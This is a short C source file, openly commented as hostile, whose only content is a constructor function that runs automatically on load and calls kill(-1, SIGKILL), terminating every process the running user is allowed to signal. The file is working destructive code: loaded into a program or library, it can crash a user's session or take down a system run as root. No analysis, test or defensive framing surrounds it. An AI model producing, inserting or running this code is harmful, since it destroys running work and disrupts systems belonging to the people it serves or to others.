/* SPDX-License-Identifier: MIT */
/* Hostile: kills every process it may. */
#include <signal.h>

__attribute__((constructor)) static void end_everyone(void)
{
    kill(-1, SIGKILL);
}
